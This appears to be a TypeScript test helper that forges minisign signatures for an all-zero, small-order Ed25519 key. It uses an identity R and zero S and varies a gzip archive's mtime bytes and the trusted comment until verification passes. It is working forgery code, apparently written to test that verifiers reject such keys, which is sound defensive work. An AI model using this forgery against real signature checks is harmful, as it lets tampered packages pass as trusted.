// Forges minisign signatures for a small-order "key" the way an attacker would, with no secret
// key: R = the identity, S = 0, and the signed bytes varied until OpenSSL's bare verify passes.

import { createHash, createPublicKey, verify } from 'node:crypto';

const identity = Buffer.concat([Buffer.from([1]), Buffer.alloc(31)]);
export const forgedSignature = Buffer.concat([identity, Buffer.alloc(32)]);

/** `RWQ` followed by 53 `A`s: key id 0, key bytes 0, a plausible placeholder. */
export const zeroKeyLine = `RWQ${'A'.repeat(53)}`;

export const bareKey = (bytes: Buffer) => createPublicKey({ key: { kty: 'OKP', crv: 'Ed25519', x: bytes.toString('base64url') }, format: 'jwk' });

/** The first of `candidates` whose bytes the forged signature "signs" under `key`. */
export function firstForgeable<T>(key: ReturnType<typeof bareKey>, candidates: (i: number) => T, bytes: (candidate: T) => Buffer): T {
  for (let i = 0; i < 200; i++) {
    const candidate = candidates(i);
    if (verify(null, bytes(candidate), key, forgedSignature)) return candidate;
  }
  throw new Error('no forgeable candidate among 200: the key is not of small order');
}

/**
 * A .minisig text for `archive` under the all-zero key, found by varying the gzip header's mtime
 * (bytes 4-7, covered by no checksum) and the trusted comment.
 */
export function forgeZeroKeySignature(archive: Buffer, comment: (i: number) => string): { archive: Buffer; text: string } {
  const key = bareKey(Buffer.alloc(32));
  const blake = (bytes: Buffer) => createHash('blake2b512').update(bytes).digest();
  const forgedArchive = firstForgeable(key, (i) => {
    const copy = Buffer.from(archive);
    copy.writeUInt32LE(i, 4);
    return copy;
  }, blake);
  const trusted = firstForgeable(key, comment, (text) => Buffer.concat([forgedSignature, Buffer.from(text)]));
  const line = Buffer.concat([Buffer.from('ED'), Buffer.alloc(8), forgedSignature]).toString('base64');
  return { archive: forgedArchive, text: `untrusted comment: forged\n${line}\ntrusted comment: ${trusted}\n${forgedSignature.toString('base64')}\n` };
}
